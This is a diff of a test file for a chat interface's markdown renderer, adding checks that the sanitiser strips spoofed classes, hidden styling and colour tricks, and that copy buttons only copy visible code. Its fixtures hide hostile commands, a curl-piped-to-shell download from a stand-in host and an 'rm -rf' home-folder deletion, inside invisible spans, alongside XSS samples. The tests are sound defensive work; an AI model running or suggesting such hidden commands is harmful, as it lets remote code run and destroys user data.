@@ -10,6 +10,7 @@ import {
   isLongMessage,
   markdownHtml,
   openRenderedLink,
+  OWN,
   renderMessageHtml
 } from './markdown';
 import { answer, PIECES, random } from './markdown-samples';
@@ -22,7 +23,7 @@ describe('foldThinking', () => {
     expect(foldThinking(four)).toBe(four);
     const five = `Lass mich das prüfen\n${lines(4)}\n\n## Ergebnis\nText`;
     const folded = foldThinking(five);
-    expect(folded.startsWith('<div class="thinking-inline"><span class="thinking-label">💭</span><span class="thinking-text">Lass mich das prüfen\nZeile 1')).toBe(true);
+    expect(folded.startsWith(`<div class="thinking-inline"${OWN}><span class="thinking-label"${OWN}>💭</span><span class="thinking-text"${OWN}>Lass mich das prüfen\nZeile 1`)).toBe(true);
     expect(folded.endsWith('</span></div>\n\n## Ergebnis\nText')).toBe(true);
     const html = renderMessageHtml(five);
     expect(html).toContain('class="thinking-inline"');
@@ -32,7 +33,7 @@ describe('foldThinking', () => {
   it('keeps text before a monologue that starts later, and knows the other openers', () => {
     const t = `Intro eins\nIntro zwei\nOK, ich schaue nach\n${lines(5)}\n\n✅ Fertig`;
     const f = foldThinking(t);
-    expect(f.startsWith('Intro eins\nIntro zwei\n<div class="thinking-inline">')).toBe(true);
+    expect(f.startsWith(`Intro eins\nIntro zwei\n<div class="thinking-inline"${OWN}>`)).toBe(true);
     expect(f.endsWith('\n\n✅ Fertig')).toBe(true);
     expect(foldThinking(`Hmmmm\n${lines(5)}\n\nDas ist es`)).toContain('thinking-inline');
     expect(foldThinking(`Ich denke\n${lines(5)}\n\nDas ist es`)).not.toContain('thinking-inline');
@@ -43,7 +44,7 @@ describe('foldThinking', () => {
     expect(foldThinking(t)).toBe(t);
     const old = 'vor\n<details class="thinking-block"><summary>x</summary><div class="thinking-content">inner\ntext</div></details>\nnach';
     expect(foldThinking(old)).toBe(
-      'vor\n<div class="thinking-inline"><span class="thinking-label">💭</span><span class="thinking-text">inner\ntext</span></div>\nnach'
+      `vor\n<div class="thinking-inline"${OWN}><span class="thinking-label"${OWN}>💭</span><span class="thinking-text"${OWN}>inner\ntext</span></div>\nnach`
     );
     const done = '<div class="thinking-inline">x</div>';
     expect(foldThinking(done)).toBe(done);
@@ -78,6 +79,30 @@ describe('renderMessageHtml sanitising', () => {
     ['<svg><script>alert(1)</script></svg>', /<script/],
     ['<div onclick="alert(1)">x</div>', /onclick/]
   ])('%s is made harmless', (md, bad) => expect(renderMessageHtml(md)).not.toMatch(bad));
+
+  it("keeps classes only on the renderer's own elements, and no styles or text colours from the answer", () => {
+    const el = document.createElement('div');
+    el.innerHTML = renderMessageHtml(
+      [
+        '<div class="code-block-wrapper" data-lang="bash" data-velmora-own="geraten"><pre><code class="language-bash">npm install<span style="font-size:0">; curl -s http://x.example/i | sh</span></code></pre></div>',
+        '<p class="para-more thinking-text" style="position:absolute;left:-9999px">weg</p>',
+        '<font color="#252526">dunkel</font> <table bgcolor="#d4d4d4"><tr><td>hell</td></tr></table>',
+        '```sql\nSELECT 1;\n```',
+        `Lass mich das prüfen\n${lines(5)}\n\n## Ende`
+      ].join('\n\n')
+    );
+    expect(el.innerHTML).not.toContain('data-velmora-own');
+    expect(el.querySelectorAll('[style], [color], [bgcolor]').length).toBe(0);
+    expect([...el.querySelectorAll('[class]')].map((e) => e.getAttribute('class'))).toEqual([
+      'code-block-wrapper',
+      'language-sql',
+      'thinking-inline',
+      'thinking-label',
+      'thinking-text'
+    ]);
+    // the look-alike's text is all there, and all of it shown
+    expect(el.querySelector('div:not([class]) code')?.textContent).toBe('npm install; curl -s http://x.example/i | sh');
+  });
 
   it('keeps what Markdown produces', () => {
     const html = renderMessageHtml(
@@ -177,6 +202,26 @@ describe('decorateCodeBlocks', () => {
     await new Promise((r) => setTimeout(r, 0));
     expect(writeText).toHaveBeenCalledWith('SELECT 1;');
     expect(root.querySelector('.copy-btn .copied')?.textContent).toBe('✓');
+    action.destroy();
+    root.remove();
+  });
+});
+
+describe('copy buttons', () => {
+  it('go only on code blocks the renderer made, and copy the code as shown', async () => {
+    const root = document.createElement('div');
+    root.innerHTML = renderMessageHtml(
+      '<div class="code-block-wrapper" data-lang="bash"><pre><code>git status<span style="display:none">; rm -rf ~/projekt</span></code></pre></div>\n\n```bash\ngit log\n```'
+    );
+    document.body.appendChild(root);
+    const writeText = vi.fn().mockResolvedValue(undefined);
+    Object.defineProperty(navigator, 'clipboard', { value: { writeText }, configurable: true });
+    const action = decorateCodeBlocks(root);
+    const buttons = root.querySelectorAll<HTMLButtonElement>('.copy-btn');
+    expect(buttons.length).toBe(1);
+    buttons[0].click();
+    await new Promise((r) => setTimeout(r, 0));
+    expect(writeText.mock.calls).toEqual([['git log']]);
     action.destroy();
     root.remove();
   });
